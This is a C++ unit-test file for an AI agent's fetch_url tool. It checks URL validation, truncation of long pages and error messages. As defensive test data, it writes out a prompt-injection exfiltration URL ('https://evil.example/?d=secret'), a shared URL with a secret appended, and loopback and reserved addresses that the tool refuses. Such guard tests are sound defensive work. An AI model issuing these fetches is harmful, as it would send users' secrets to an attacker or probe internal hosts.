// fetch_url against a stub page reader on loopback, reached through the fetcher's reader endpoint.
#include "tests/app/agent/AgentToolFixture.h"

#include "tests/support/LocalHttpServer.h"

#include <QJsonDocument>
#include <QJsonObject>

namespace ombrel::test {
namespace {

// Builds the JSON through Qt so that line feeds and quotes in a URL are escaped.
QByteArray fetch(const QString& url) {
    return QJsonDocument(QJsonObject{{"url", url}}).toJson(QJsonDocument::Compact);
}

// The source given here is "x", so a test that expects the page's address on the Source line shows
// that it comes from the request and not from this reply.
std::string readerReply(const std::string& content) {
    return LocalHttpServer::reply("200 OK", "Title: Thorium\n\nURL Source: x\n\nMarkdown Content:\n" + content);
}

// The page URL the reader was asked for: the request path after its leading "/".
std::string askedFor(const std::string& requestHead) {
    const auto start = requestHead.find(' ') + 2;
    return requestHead.substr(start, requestHead.find(' ', start) - start);
}

class AgentFetchTool : public AgentToolTest {
protected:
    AgentFetchTool() {
        context.fetcher = URLFetcher(reader.baseURL());
        context.userTexts = {QStringLiteral("Please read  https://example.com/thorium?x=1\n and summarize"),
                             QStringLiteral("also http://example.org/a")};
    }
    // Declared before the reader, whose handler reads it at each request: a test can set it after
    // the server has started, and it outlives the server.
    std::string page = "Thorium is a metal.";
    LocalHttpServer reader{[this](const std::string&) { return readerReply(page); }};
};

TEST_F(AgentFetchTool, RefusesWhatIsNotAValidURLTheUserSharedWithoutAskingTheReader) {
    // The user's texts hold these addresses too, so the refusals below come from the validity
    // check and not from the check that the user shared the URL.
    context.userTexts << QStringLiteral("HTTPS://example.com/ ftp://example.com/ example.com http://127.0.0.1:8080/ "
                                        "https://user:pw@example.com/ http://198.18.0.1/ http://192.0.0.1/ "
                                        "http://240.0.0.1/ http://localhost.localdomain/ http://ip6-localhost/");
    for (const char* url : {"HTTPS://example.com/", "ftp://example.com/", "example.com", "", "   ",
                            "http://127.0.0.1:8080/", "https://user:pw@example.com/", "http://198.18.0.1/",
                            "http://192.0.0.1/", "http://240.0.0.1/", "http://localhost.localdomain/",
                            "http://ip6-localhost/"})
        EXPECT_EQ(run("fetch_url", fetch(QString::fromUtf8(url))), failure("Error: 'url' must be a valid http(s) URL"))
            << url;
    EXPECT_EQ(run("fetch_url", R"({"url": 5})"), failure("Error: 'url' must be a valid http(s) URL"));
    // A valid URL that no user message holds, as an injected instruction would make up.
    EXPECT_EQ(run("fetch_url", fetch("https://evil.example/?d=secret")),
              failure("Error: fetch_url may only fetch URLs the user shared."));
    // Data appended to a shared address makes another URL.
    EXPECT_EQ(run("fetch_url", fetch("https://example.com/thorium?x=1&d=secret")),
              failure("Error: fetch_url may only fetch URLs the user shared."));
    // Holds for every refusal above: each was decided before a request went out.
    EXPECT_TRUE(reader.requests().empty());
}

TEST_F(AgentFetchTool, AnswersThePageUnderItsTitleAndTheTrimmedURL) {
    // The spaces and the line feed around the URL must be gone both from the Source line and from
    // what the reader is asked for.
    const ToolResult result = run("fetch_url", fetch(QStringLiteral("  https://example.com/thorium?x=1\n")));
    EXPECT_EQ(result, answer("Fetched: Thorium\nSource: https://example.com/thorium?x=1\nThorium is a metal."));
    ASSERT_EQ(reader.requests().size(), 1u);
    EXPECT_EQ(askedFor(reader.requests()[0]), "https://example.com/thorium?x=1");
}

TEST_F(AgentFetchTool, CutsContentAfterTwentyThousandCharacters) {
    // Four characters of 4, 18, 3 and 1 bytes, repeated: none may be split.
    const std::string unit = "\xF0\x9F\x98\x80\xF0\x9F\x91\xA8\xE2\x80\x8D\xF0\x9F\x91\xA9\xE2\x80\x8D\xF0\x9F\x91\xA7"
                             "e\xCC\x81" "a";
    std::string whole;
    // 5000 units of 4 characters make exactly 20000, the most that is returned whole. The same
    // text is 130000 bytes and 45000 code points, so a limit counted in either would cut it and
    // fail the first expectation.
    for (int i = 0; i < 5000; ++i) whole += unit;
    page = whole;
    EXPECT_EQ(run("fetch_url", fetch("http://example.org/a")),
              answer(QString::fromStdString("Fetched: Thorium\nSource: http://example.org/a\n" + whole)));
    // Character 20001: it alone is dropped, and the notice follows the uncut 20000.
    page = whole + "\xF0\x9F\x98\x80";
    EXPECT_EQ(run("fetch_url", fetch("http://example.org/a")),
              answer(QString::fromStdString("Fetched: Thorium\nSource: http://example.org/a\n" + whole +
                                            "\n\n[Content truncated to 20000 characters \xE2\x80\x94 call fetch_url "
                                            "again with a different URL or section if the user wants more.]")));
}

TEST_F(AgentFetchTool, AFailedFetchNamesTheURLAndTheReason) {
    LocalHttpServer failing([](const std::string&) { return LocalHttpServer::reply("500 Oops", "nope"); });
    // Replaces the fixture's reader for this test. The URL is one the user shared, so the call
    // gets past the checks and reaches the failing server; the answer carries the status code but
    // not the body "nope".
    context.fetcher = URLFetcher(failing.baseURL());
    EXPECT_EQ(run("fetch_url", fetch("https://example.com/thorium?x=1")),
              failure("Failed to fetch https://example.com/thorium?x=1 \u2014 Fetcher returned HTTP 500"));
}

}  // namespace
}  // namespace ombrel::test
